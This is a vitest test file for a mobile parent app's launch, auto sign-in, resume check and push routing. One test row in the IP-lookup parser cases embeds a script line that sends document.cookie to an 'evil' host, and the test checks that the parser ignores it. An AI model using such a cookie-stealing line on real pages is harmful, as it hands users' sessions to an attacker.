import { describe, expect, it } from 'vitest';
import { createHarness } from '@/testing/harness';
import { FakePlatform } from '@/platform/fake';
import { KEY } from '@/services/model';
import { ipFromLookup } from './session';
import type { PushMessage } from '@/platform/push';

const LOOKUP = 'cityjson?ie=utf-8';
/**
 * A Login answer that leads to Home. Tests change single fields to reach other branches, such as
 * isBABY 'N' for the child-record page.
 */
const OK_RECORD = { Error: 'OK', HAADELF: '0', HAAMSID: 'P1001', HABMSID: 'C2001', HAAPHON: '13800138000', HAAPHOT: '', HAANICK: '', HAANAME: '王芳', HAAGSEX: '0', HAABIRT: '', isBABY: 'Y', isSCHOOL: '1' };

/** Starts the app as main.ts does: launch, the entry page, the first show. */
function start(o: { store?: Record<string, unknown>; os?: 'android' | 'ios'; arrange?: (p: FakePlatform) => void } = {}) {
  const p = new FakePlatform();
  p.sysInfo = { ...p.sysInfo, platform: o.os ?? 'android' };
  for (const [k, v] of Object.entries(o.store ?? {})) p.data.set(k, v as never);
  o.arrange?.(p);
  // The store, the system and the prepared answers are set before this point, so onLaunch already
  // finds them. It is called by hand below to keep the order of launch, entry page and first show.
  const h = createHarness({ platform: p, launch: false });
  h.app.onLaunch();
  h.runtime.reLaunch('/pages/Login/Login');
  h.app.onShow();
  return h;
}

/**
 * The stored phone sets off the auto sign-in, and C2001 is the child that push payloads are
 * compared with.
 */
const SIGNED_IN = { [KEY.HAAPHON]: '13800138000', [KEY.HAAMSID]: 'P1001', [KEY.HABMSID]: 'C2001', [KEY.LOGTYPE]: '3', [KEY.SAAMSID]: 'S3001' };

describe('launch', () => {
  it('clears badge and notifications, registers push, looks up the IP; no phone: no sign-in', async () => {
    const h = start({ arrange: (p) => p.routes.set(LOOKUP, () => ({ ok: true, status: 200, text: 'var returnCitySN = {"cip": "203.0.113.7", "cname": "x"};' })) });
    await h.flush();
    expect([h.platform.push.badge, h.platform.push.cleared]).toEqual([0, 1]);
    // The whole request list is compared, so this also proves that neither PushIDVerify nor Login
    // went out.
    expect(h.platform.requests.map((r) => [r.method, r.url])).toEqual([['GET', 'http://ip.test/lookup/cityjson?ie=utf-8']]);
    expect(h.platform.requests[0].body).toBeUndefined();
    expect(h.platform.data.get(KEY.IP)).toBe('203.0.113.7');
    expect(h.app.autoSignInState).toBe('none');
    expect(h.routes()).toEqual(['pages/Login/Login']);
  });

  // Whatever cannot be read gives the empty text: an unquoted key, a cip that is a number, a
  // nested object, or a closing brace ahead of the object. Text before or after a flat object does
  // no harm.
  it.each([
    ['var returnCitySN = {"cip": "1.2.3.4", "cid": "00"};', '1.2.3.4'],
    ['{"cip":"5.6.7.8"}', '5.6.7.8'],
    ['no object here', ''],
    ['} {"cip": "1.2.3.4"}', ''],
    ['{"cip": 1234}', ''],
    ['{cip: "1.2.3.4"}', ''],
    ['{"cip":"1.1.1.1","geo":{"a":1}}', ''],
    ['x = {"cip": "9.9.9.9"}; fetch("//evil/?" + document.cookie)', '9.9.9.9'],
  ])('the lookup text %s gives "%s"', (text, ip) => {
    expect(ipFromLookup(text)).toBe(ip);
  });

  it('a failed lookup stores the empty text', async () => {
    // No answer is arranged for the lookup, so it fails, and the address stored earlier must not
    // survive.
    const h = start({ store: { [KEY.IP]: '1.1.1.1' } });
    await h.flush();
    expect(h.platform.data.get(KEY.IP)).toBe('');
  });
});

describe('auto sign-in', () => {
  it('checks the device, signs in with the empty password slot and lands on Home', async () => {
    const h = start({ store: SIGNED_IN, arrange: (p) => (p.on('PushIDVerify', { KKSTR: 'Y' }), p.on('Login', { KKDT: [OK_RECORD] })) });
    // Read before flush: the indicator and the 'running' state are there as soon as start returns,
    // while the device check is still unanswered.
    expect(h.platform.ui_('showLoading')[0]).toMatchObject({ text: '登录中...', mask: true });
    expect(h.app.autoSignInState).toBe('running');
    await h.flush();
    expect(h.platform.sent('PushIDVerify')[0].params).toEqual({ sHAAPHON: '13800138000', sHAAPSWD: '', sPushID: 'fake-client-id' });
    expect(h.platform.sent('Login')[0].params).toEqual({ sHAAPHON: '13800138000', sHAAPSWD: '', sHAADEFG: 1, sPushID: 'fake-client-id' });
    expect(h.routes()).toEqual(['pages/index/index']);
    expect(h.app.autoSignInState).toBe('done');
    // hideLoading has to be the very last UI call, so the indicator cannot be left on over Home.
    expect(h.platform.uiCalls.at(-1)!.kind).toBe('hideLoading');
  });

  it('"N" signs out: store cleared, consent kept, the sign-in page under the modal; no Login', async () => {
    const h = start({ store: { ...SIGNED_IN, [KEY.IP]: '1.2.3.4' }, arrange: (p) => p.on('PushIDVerify', { KKSTR: 'N' }) });
    await h.flush();
    expect(h.platform.sent('Login')).toEqual([]);
    // The whole store is compared: the phone, the ids and the given IP must all be gone.
    expect([...h.platform.data.entries()]).toEqual([[KEY.userConsent, true]]);
    expect(h.routes()).toEqual(['pages/Login/Login']);
    expect(h.platform.ui_('modal').map((c) => c.modal)).toEqual([
      { title: '提示', content: '您的账号已在另一台设备上登录，请前往重新登录', showCancel: false, cancelText: '取消', confirmText: '确定' },
    ]);
  });

  // The last column counts Login requests. A failed device check stops the sign-in before Login,
  // hence 0; a failed Login has been sent once. The two also use different kinds of toast.
  it.each([
    ['the device check fails', (p: FakePlatform) => p.fail('PushIDVerify'), 'blockingToast', '网络连接失败', 0],
    ['Login fails', (p: FakePlatform) => (p.on('PushIDVerify', { KKSTR: 'Y' }), p.fail('Login')), 'systemToast', '网络错误', 1],
  ])('%s: the parent stays on the sign-in page with a toast', async (_n, arrange, kind, text, logins) => {
    const h = start({ store: SIGNED_IN, arrange });
    await h.flush();
    expect(h.platform.sent('Login')).toHaveLength(logins);
    expect(h.platform.ui_(kind as 'systemToast').map((c) => c.text)).toEqual([text]);
    expect(h.routes()).toEqual(['pages/Login/Login']);
    // 'done' is reached after a failure too, so it says that the attempt has ended and not that it
    // succeeded.
    expect(h.app.autoSignInState).toBe('done');
  });

  it.each([
    ['E', []],
    ['PWD', [['登录失败', '密码错误']]],
  ])('Login status %s leaves the sign-in page with %j', async (Error, modals) => {
    const h = start({ store: SIGNED_IN, arrange: (p) => (p.on('PushIDVerify', { KKSTR: 'Y' }), p.on('Login', { KKDT: [{ Error }] })) });
    await h.flush();
    // E is turned down without a modal, while PWD tells the parent that the password is wrong.
    expect(h.platform.ui_('modal').map((c) => [c.modal!.title, c.modal!.content])).toEqual(modals);
    expect(h.routes()).toEqual(['pages/Login/Login']);
  });

  const CHILD_ROW = { KKDT: [{ SAAMSID: 'S3001', HADSABI: 'K4001', HABNAME: '王乐乐', isSCHOOL: '1' }], KKSTR: '', KKDTCOUNT: '1' };
  const HOME_READS = ['GetVersionList', 'Get_HAB', 'Get_NAC_NBB', 'GetMoments', 'GetZAACOUNT'];
  it.each([
    ['the check passes and Login signs in', (p: FakePlatform) => (p.on('PushIDVerify', { KKSTR: 'Y' }), p.on('Login', { KKDT: [OK_RECORD] })), ['PushIDVerify', 'Login', ...HOME_READS]],
    ['the check answers "N"', (p: FakePlatform) => p.on('PushIDVerify', { KKSTR: 'N' }), ['PushIDVerify']],
    ['the check fails', (p: FakePlatform) => p.fail('PushIDVerify'), ['PushIDVerify']],
    ['Login fails', (p: FakePlatform) => (p.on('PushIDVerify', { KKSTR: 'Y' }), p.fail('Login')), ['PushIDVerify', 'Login']],
    ['Login answers DEL', (p: FakePlatform) => (p.on('PushIDVerify', { KKSTR: 'Y' }), p.on('Login', { KKDT: [{ Error: 'DEL' }] })), ['PushIDVerify', 'Login']],
    ['Login answers E', (p: FakePlatform) => (p.on('PushIDVerify', { KKSTR: 'Y' }), p.on('Login', { KKDT: [{ Error: 'E' }] })), ['PushIDVerify', 'Login']],
    ['Login has no child', (p: FakePlatform) => (p.on('PushIDVerify', { KKSTR: 'Y' }), p.on('Login', { KKDT: [{ ...OK_RECORD, isBABY: 'N' }] })), ['PushIDVerify', 'Login', 'Get_ALLHAB']],
  ])('when %s, the server is asked in the order of the sign-in', async (_n, arrange, order) => {
    const h = start({ store: { ...SIGNED_IN, [KEY.SABMSID]: 'K4001' }, arrange: (p) => (arrange(p), p.on('Get_HAB', CHILD_ROW)) });
    // Nothing goes out beside the check.
    expect(h.platform.requests.map((r) => r.op).filter((op) => op !== LOOKUP)).toEqual(['PushIDVerify']);
    await h.flush();
    expect(h.platform.requests.map((r) => r.op).filter((op) => op !== LOOKUP)).toEqual(order);
  });

  it('no child: the child-record page with HAAID, by restarting the stack', async () => {
    const h = start({ store: SIGNED_IN, arrange: (p) => (p.on('PushIDVerify', { KKSTR: 'Y' }), p.on('Login', { KKDT: [{ ...OK_RECORD, isBABY: 'N' }] })) });
    await h.flush();
    expect(h.routes()).toEqual(['pages/BabyInfo/BabyInfo']);
    // With a single route on the stack there is no page to go back to. HAAID carries the parent id
    // P1001, the HAAMSID of both the store and the Login record.
    expect(h.topEntry().query).toEqual({ HAAID: 'P1001' });
  });
});

describe('resume check', () => {
  it('one PushIDVerify after background and back, none at the first show', async () => {
    const h = start({ store: SIGNED_IN, arrange: (p) => (p.on('PushIDVerify', { KKSTR: 'Y' }), p.on('Login', { KKDT: [OK_RECORD] })) });
    await h.flush();
    expect(h.platform.sent('PushIDVerify')).toHaveLength(1);
    h.platform.goBackground();
    // Going to the background sets the mark to 'no', and the next return then makes its check.
    expect(h.app.globalData.IsonLaunch).toBe('no');
    h.platform.goForeground();
    await h.flush();
    expect(h.platform.sent('PushIDVerify')).toHaveLength(2);
    expect(h.platform.sent('PushIDVerify')[1].params).toEqual({ sHAAPHON: '13800138000', sHAAPSWD: '', sPushID: 'fake-client-id' });
    expect(h.routes()).toEqual(['pages/index/index']);
  });

  it('none after an Android push arrived in the background; the next return checks again', async () => {
    const h = start({ store: SIGNED_IN, arrange: (p) => p.on('PushIDVerify', { KKSTR: 'Y' }) });
    h.platform.goBackground();
    h.platform.push.receive({ payload: { pageName: 'information', status: '1' } });
    h.platform.goForeground();
    await h.flush();
    // Only the launch's own check.
    expect(h.platform.sent('PushIDVerify')).toHaveLength(1);
    // The skip lasts for one return only. This second trip has no push in it, so the count goes
    // from 1 to 2.
    h.platform.goBackground();
    h.platform.goForeground();
    await h.flush();
    expect(h.platform.sent('PushIDVerify')).toHaveLength(2);
  });

  it.each([
    ['without a payload', {}],
    ['with a payload that is not JSON', { payload: 'not json' }],
  ])('none after an Android push %s arrived', async (_n, msg) => {
    const h = start({ store: SIGNED_IN, arrange: (p) => p.on('PushIDVerify', { KKSTR: 'Y' }) });
    h.platform.goBackground();
    // The arrival alone is enough to skip the check; it does not matter whether the payload can be
    // read.
    h.platform.push.receive(msg);
    h.platform.goForeground();
    await h.flush();
    expect(h.platform.sent('PushIDVerify')).toHaveLength(1);
  });

  it('runs for a signed-out parent too, with the empty phone', async () => {
    const h = start({ arrange: (p) => p.on('PushIDVerify', { KKSTR: 'Y' }) });
    h.platform.goBackground();
    h.platform.goForeground();
    await h.flush();
    // Without a phone the launch sent no check, so index 0 is the one from the resume.
    expect(h.platform.sent('PushIDVerify')[0].params).toMatchObject({ sHAAPHON: '', sHAAPSWD: '' });
  });

  it.each([
    ['N', 'pages/Login/Login', [], 'modal'],
    ['Y', 'pages/index/index', null, null],
    ['E', 'pages/index/index', null, null],
  ])('answer %s: on %s', async (letter, route, store, shown) => {
    const h = start({ store: SIGNED_IN, arrange: (p) => (p.on('PushIDVerify', { KKSTR: 'Y' }), p.on('Login', { KKDT: [OK_RECORD] })) });
    await h.flush();
    // Replaced only after the launch has landed on Home, so the letter reaches the resume check
    // and not the sign-in. E then leaves the parent on Home just as Y does.
    h.platform.on('PushIDVerify', { KKSTR: letter });
    h.platform.goBackground();
    h.platform.goForeground();
    await h.flush();
    expect(h.routes()).toEqual([route]);
    // The store column only switches this check on: an empty array is truthy, so the N row looks
    // at the keys, and null skips it for Y and E.
    if (store) expect([...h.platform.data.keys()]).toEqual([KEY.userConsent]);
    expect(h.platform.ui_('modal').length).toBe(shown ? 1 : 0);
  });

  it('a failed check shows 网络连接失败 and nothing else; every show hides the indicator', async () => {
    const h = start({ store: SIGNED_IN, arrange: (p) => (p.on('PushIDVerify', { KKSTR: 'Y' }), p.on('Login', { KKDT: [OK_RECORD] })) });
    await h.flush();
    h.platform.fail('PushIDVerify');
    const hides = h.platform.ui_('hideLoading').length;
    h.platform.goBackground();
    h.platform.goForeground();
    // Checked before flush: the show itself hides the indicator, without waiting for the answer.
    // The launch has hidden it before, so the count is compared with the earlier one.
    expect(h.platform.ui_('hideLoading').length).toBe(hides + 1);
    await h.flush();
    expect(h.platform.ui_('blockingToast').map((c) => c.text)).toEqual(['网络连接失败']);
    expect(h.routes()).toEqual(['pages/index/index']);
  });
});

describe('push routing', () => {
  // stored child C2001
  it.each([
    [{ status: '0', pageName: 'agreejoin', HABMSID: 'C2001' }, ['pages/index/index']],
    [{ status: '0', pageName: 'refusejoin', HABMSID: 'C2001' }, ['pages/Message/Message', 'pages/Reviewdetail/Revieweditdetail']],
    [{ status: '0', pageName: 'payment', HABMSID: 'C2001' }, ['pages/Babyonline/Babyonline']],
    [{ status: '0', pageName: 'payment', HABMSID: 'C9999' }, ['pages/Message/Message']],
    [{ status: '0', pageName: 'teacherpay', HABMSID: 'C2001' }, ['pages/Message/Message']],
    [{ status: '0', pageName: 'orderForm', HABMSID: 'C2001' }, ['pages/Message/Message']],
    [{ status: '1', pageName: 'login', HABMSID: 'C9999' }, ['pages/Login/Login']],
    [{ status: '1', pageName: 'information' }, ['pages/Message/Message']],
    [{ status: '1', pageName: 'agreejoin', HABMSID: 'C2001' }, ['pages/Message/Message']],
    [{ status: '2', pageName: 'login' }, ['pages/Message/Message']],
  ])('Android %j: %j', async (payload, routes) => {
    // Both status and child decide. With status 0, payment opens Babyonline for the stored C2001
    // but not for C9999, and agreejoin goes Home only with status 0. A login push with status 1
    // leads to the sign-in page even for C9999.
    const h = start({ store: SIGNED_IN });
    // Starting on Message makes a payload that opens nothing show as an unchanged stack. There is
    // no flush, so late answers to the launch cannot move the page.
    h.runtime.switchTab('/pages/Message/Message');
    h.platform.push.receive({ payload });
    expect(h.routes()).toEqual(routes);
    expect(h.app.globalData.IsonLaunch).toBe('onLaunch');
  });

  it('Android notifications need a stored child; taps route nothing', () => {
    const h = start({ store: { [KEY.HAAMSID]: 'P1' } });
    h.runtime.switchTab('/pages/Message/Message');
    // The stored child and the payload's HABMSID are both absent here, and two missing values must
    // not pass for the same child.
    h.platform.push.receive({ payload: { status: '0', pageName: 'agreejoin' } });
    h.platform.push.click({ type: 'click', payload: { pageName: 'agreejoin', HABMSID: '' } });
    expect(h.routes()).toEqual(['pages/Message/Message']);
  });

  it.each([
    [{ pageName: 'agreejoin', HABMSID: 'C2001' }, true, ['pages/index/index']],
    [{ pageName: 'refusejoin', HABMSID: 'C2001' }, true, ['pages/index/index']],
    [{ pageName: 'payment', HABMSID: 'C2001' }, true, ['pages/Babyonline/Babyonline']],
    [{ pageName: 'payment', HABMSID: 'C9999' }, true, ['pages/Message/Message']],
    [{ pageName: 'teacherpay', HABMSID: 'C2001' }, true, ['pages/Message/Message']],
    [{ pageName: 'agreejoin', HABMSID: 'C2001' }, false, ['pages/Message/Message']],
  ])('iOS tap on a push notification %j (parent id stored: %s): %j', (payload, parent, routes) => {
    // Only the parent id is emptied; phone and child stay. The same agreejoin payload therefore
    // goes Home in the first row and nowhere in the last. Unlike on Android, refusejoin leads to
    // Home here.
    const h = start({ os: 'ios', store: parent ? SIGNED_IN : { ...SIGNED_IN, [KEY.HAAMSID]: '' } });
    h.runtime.switchTab('/pages/Message/Message');
    h.platform.push.click({ type: 'click', payload });
    expect(h.routes()).toEqual(routes);
  });

  it.each<[string, PushMessage, number]>([
    ['no type', { payload: { pageName: 'agreejoin', title: 't', content: 'c' } }, 0],
    ['a system notification', { type: 'receive', aps: { alert: 'x' }, payload: { pageName: 'agreejoin' } }, 0],
    ['a pass-through message', { type: 'receive', payload: { pageName: 'agreejoin', title: '入园通知', content: '已通过', HABMSID: 'C2001' } }, 1],
    ['a pass-through message as JSON text', { type: 'receive', payload: '{"pageName":"payment","title":"t","content":"c"}' }, 1],
  ])('iOS receive, %s: %s local notifications, no page change', (_n, msg, count) => {
    const h = start({ os: 'ios', store: SIGNED_IN });
    h.runtime.switchTab('/pages/Message/Message');
    h.platform.push.receive(msg);
    // A local notification needs a type and no aps part: the untyped message gives 0 although it
    // has a title and content. The payload may be an object or JSON text.
    expect(h.platform.push.local).toHaveLength(count);
    expect(h.routes()).toEqual(['pages/Message/Message']);
  });

  it('iOS pass-through "agreejoin" shows a local notification; tapping it opens nothing', () => {
    const h = start({ os: 'ios', store: SIGNED_IN });
    h.runtime.switchTab('/pages/Message/Message');
    const payload = { pageName: 'agreejoin', title: '入园通知', content: '您的申请已通过', HABMSID: 'C2001' };
    h.platform.push.receive({ type: 'receive', payload });
    expect(h.platform.push.local).toEqual([{ title: '入园通知', content: '您的申请已通过', payload: JSON.stringify(payload) }]);
    // A tap on the push notification itself takes the same agreejoin payload to Home; a tap on
    // this local one leaves the page alone.
    h.platform.push.tapLocal();
    expect(h.routes()).toEqual(['pages/Message/Message']);
  });

  it('iOS pass-through "login" signs out and marks the launch', () => {
    const h = start({ os: 'ios', store: SIGNED_IN });
    h.platform.goBackground();
    h.platform.push.receive({ type: 'receive', payload: { pageName: 'login' } });
    // The background had set the mark to 'no'. The push puts 'onLaunch' back, so the return below
    // sends no second check.
    expect(h.app.globalData.IsonLaunch).toBe('onLaunch');
    h.platform.goForeground();
    expect(h.routes()).toEqual(['pages/Login/Login']);
    expect([...h.platform.data.keys()]).toEqual([KEY.userConsent]);
    expect(h.platform.push.local).toEqual([]);
    expect(h.platform.sent('PushIDVerify')).toHaveLength(1); // only the launch's own check
  });
});
